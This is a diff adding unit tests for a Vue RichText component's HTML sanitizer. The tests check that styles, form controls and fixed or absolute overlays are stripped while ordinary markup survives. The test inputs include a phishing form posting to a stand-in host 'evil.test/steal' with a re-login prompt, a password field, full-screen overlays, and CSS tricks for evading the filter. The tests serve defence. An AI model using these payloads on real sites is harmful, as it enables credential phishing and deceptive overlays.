@@ -16,10 +16,51 @@ describe('RichText', () => {
     expect((window as unknown as { __ran?: number }).__ran).toBeUndefined()
   })
 
+  it.each([
+    ['style element', '<p>a</p><style>body { display: none }</style>', /<style|display/i],
+    ['style element inside svg', '<svg><style>* { color: red }</style></svg>', /<style|color/i],
+    ['form posting elsewhere', '<form action="https://evil.test/steal" method="post"><p>请重新登录</p></form>', /<form|evil\.test/i],
+    ['password input', '<p>密码</p><input type="password" name="pw">', /<input/i],
+    ['text input', '<p>手机号</p><input value="13800000000">', /<input/i],
+    ['submit button', '<p>x</p><button type="submit">登录</button>', /<button/i],
+    ['select with its options', '<select name="s"><option>选项一</option></select>', /<select|<option|选项一/i],
+    ['text area with its text', '<textarea name="t">默认文字</textarea>', /<textarea|默认文字/i],
+    ['fixed overlay', '<div style="position: fixed; inset: 0; z-index: 9999">遮罩</div>', /fixed/i],
+    ['absolute overlay', '<div style="position:absolute;top:0;left:0;width:100%">遮罩</div>', /absolute/i],
+    ['positioning in capitals, marked important', '<div style="POSITION : FIXED !important">遮罩</div>', /fixed/i],
+    ['positioning after a harmless one', '<div style="position: relative; position: fixed">遮罩</div>', /fixed/i],
+    ['positioning through a variable', '<div style="--p: fixed; position: var(--p)">遮罩</div>', /position/i],
+    ['fixed svg', '<svg style="position:fixed;top:0" width="10" height="10"></svg>', /fixed/i],
+  ])('drops a %s', (_, html, forbidden) => {
+    const w = mount(RichText, { props: { html } })
+    expect(w.html()).not.toMatch(forbidden)
+  })
+
+  // One thing dropped per case: happy-dom's node iterator skips the node after a removed one,
+  // which a browser does not.
+  it('keeps the text of a dropped form and the rest of a style it trims', () => {
+    const w = mount(RichText, {
+      props: { html: '<div style="position: fixed; color: red; font-weight: bold">遮罩</div><form><p>说明</p></form>' },
+    })
+    const div = w.find('div.rich-text > div')
+    expect(div.text()).toBe('遮罩')
+    expect(div.attributes('style')).toMatch(/color: red/)
+    expect(div.attributes('style')).toMatch(/font-weight: bold/)
+    expect(w.find('p').text()).toBe('说明')
+    // a style left empty goes altogether
+    const bare = mount(RichText, { props: { html: '<p style="position:absolute">x</p>' } })
+    expect(bare.find('p').attributes('style')).toBeUndefined()
+  })
+
   it('keeps ordinary markup, inline styles and links', () => {
-    const html = '<p style="color: red">正文<strong>加粗</strong></p><a href="https://example.com/a">链接</a><img src="/upload/1.png">'
+    const html = '<p style="color: red; position: relative">正文<strong>加粗</strong><b>粗</b><span style="background-color:#ff0">底色</span></p>' +
+      '<a href="https://example.com/a">链接</a><img src="/upload/1.png"><label>标签</label>'
     const w = mount(RichText, { props: { html } })
     expect(w.find('p').attributes('style')).toContain('color')
+    expect(w.find('p').attributes('style')).toContain('relative')
+    expect(w.find('b').text()).toBe('粗')
+    expect(w.find('span').attributes('style')).toMatch(/background-color/)
+    expect(w.find('label').text()).toBe('标签')
     expect(w.find('strong').text()).toBe('加粗')
     expect(w.find('a').attributes('href')).toBe('https://example.com/a')
     expect(w.find('img').attributes('src')).toBe('/upload/1.png')
